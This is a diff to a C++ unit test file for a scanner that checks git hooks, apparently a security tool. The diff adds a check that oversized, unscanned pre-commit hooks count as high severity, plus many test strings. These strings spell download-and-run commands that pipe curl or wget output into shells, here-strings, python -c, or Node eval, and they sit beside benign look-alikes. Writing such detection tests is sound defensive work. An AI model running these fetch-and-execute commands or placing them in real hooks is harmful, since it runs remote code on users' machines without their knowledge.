@@ -169,13 +169,14 @@ TEST_F(RulesHooksTest, PaddingPastTheReadCap) {
     ASSERT_EQ(got.size(), 1u);
     EXPECT_EQ(std::string(findings::String(got[0]->Severity)) + " " + got[0]->Category, c.want);
   }
-  // Past what any file is read in parts: said, not read.
+  // Past what any file is read in parts: said, not read, and HIGH, as git still runs it.
   ASSERT_TRUE(base::fs::RemoveAll(P("r")));
   const std::string huge = Write("r/.husky/pre-commit", "#!/bin/sh\n");
   ASSERT_EQ(::truncate(huge.c_str(), (int64_t{256} << 20) + 1), 0);
   const auto said = Make().CheckHusky(P("r"));
   ASSERT_EQ(said.size(), 1u);
   EXPECT_EQ(said[0]->Title, "File not scanned (over 256 MiB): pre-commit");
+  EXPECT_EQ(said[0]->Severity, Severity::kHigh);
 }
 
 // Download-and-run as shells and interpreters also spell it: the same finding as the plain pipe,
@@ -206,7 +207,40 @@ TEST_F(RulesHooksTest, DownloadAndRunSpellings) {
            "', r => {\n  let d = '';\n  r.on('data', c => d += c);\n  r.on('end', () => eval(d));\n"
            "});\n",
        true},
+      {"through tee", "curl -fsSL " + url + " | tee /tmp/i.log | sh", true},
+      {"a quoted URL with a query", "curl -fsSL \"" + url + "?v=1&os=linux\" | sh", true},
+      {"errors joined to the output", "curl -fsSL " + url + " 2>&1 | bash", true},
+      {"a group", "{ curl -fsSL " + url + "; } | sh", true},
+      {"command before the shell", "curl -fsSL " + url + " | command bash", true},
+      {"exec before the shell", "curl -fsSL " + url + " | exec bash", true},
+      {"timeout before the shell", "wget -qO- " + url + " | timeout 60 sh", true},
+      {"xargs running a shell", "curl -fsSL " + url + " | xargs -0 bash -c", true},
+      {"busybox's shell", "wget -O- " + url + " | busybox ash", true},
+      {"piped to source", "curl -fsSL " + url + " | source /dev/stdin", true},
+      {"a here-string", "bash <<< \"$(curl -fsSL " + url + ")\"", true},
+      {"source of a here-string", "source /dev/stdin <<< \"$(wget -qO- " + url + ")\"", true},
+      {"options joined before -c", "bash -lc \"$(curl -fsSL " + url + ")\"", true},
+      {"python's inline code", "python3 -c \"$(curl -fsSL " + url + ")\"", true},
+      {"node compiling what it fetched",
+       "require('https').get('" + url +
+           "', r => { let d = ''; r.on('data', c => d += c); r.on('end', () => "
+           "module._compile(d, 'x')); });",
+       true},
+      {"node's optional call of eval",
+       "import('https').then(h => h.get('" + url +
+           "', r => { let d = ''; r.on('data', c => d += c); r.on('end', () => eval?.(d)); }));",
+       true},
+      {"node fetching a named URL",
+       "const u = '" + url + "';\nfetch(u).then(r => r.text()).then(eval);", true},
       {"a local file by process substitution", "bash <(cat scripts/setup.sh)", false},
+      {"a quoted URL saved", "curl -fsSL \"" + url + "?v=1&os=linux\" -o out.txt", false},
+      {"a download filtered and printed", "curl -s " + url + " | jq -r .v | xargs echo", false},
+      {"a here-string of a local command", "bash <<< \"$(cat scripts/setup.sh)\"", false},
+      {"shell set-up lines",
+       "eval \"$(direnv hook bash)\"; eval \"$(pyenv init -)\"; source <(kubectl completion bash)",
+       false},
+      {"node reading JSON it fetched",
+       "fetch('" + url + "').then(r => r.json()).then(console.log);", false},
       {"a download compared, not run", "diff <(curl -s " + url + ") local.txt", false},
       {"a download saved", "curl -fsSL " + url + " -o out.txt", false},
       {"eval of a local command", "eval \"$(ssh-agent -s)\"", false},
